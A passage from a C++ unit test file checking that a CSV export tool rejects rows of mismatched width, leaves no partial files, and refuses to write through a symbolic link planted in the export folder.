  // check for wide.csv below shows that no partial file stays.
  EXPECT_EQ(err("export_csv", {{"filename", "wide.csv"},
                               {"headers", {"a", "b"}},
                               {"rows", table({{"1", "2"}, {"1", "2", "3"}})}}),
            error_of("INTERNAL",
                     "写 CSV 行失败: CSV error: found record with 3 fields, but the previous "
                     "record has 2 fields"));
  // The header sets the expected width even when it is empty: one field against zero is refused.
  EXPECT_EQ(err("export_csv", {{"filename", "nohead.csv"},
                               {"headers", Json::array()},
                               {"rows", table({{"1"}})}})["message"],
            "写 CSV 行失败: CSV error: found record with 1 fields, but the previous record has 0 "
            "fields");
  EXPECT_FALSE(fs::exists(exports() / "wide.csv"));
  EXPECT_FALSE(fs::exists(exports() / "nohead.csv"));

  // A link planted in the export folder is not followed.
  const fs::path victim = data_dir() / "victim.txt";
  write_bytes(victim, "keep me");
  // The export folder exists by now because the exports above created it.
  fs::create_symlink(victim, exports() / "planted.csv");
  EXPECT_EQ(
      err("export_csv",
          {{"filename", "planted.csv"}, {"headers", {"h"}}, {"rows", table({{"v"}})}})["code"],
      "IO_ERROR");
  // The content shows that the target was neither written to nor truncated.
  EXPECT_EQ(read_bytes(victim), "keep me");
}

TEST_F(BackupTest, IntegrityCheckOfTheLiveDatabase) { EXPECT_EQ(ok("db_integrity_check"), "ok"); }

}  // namespace
}  // namespace velstrand::testing
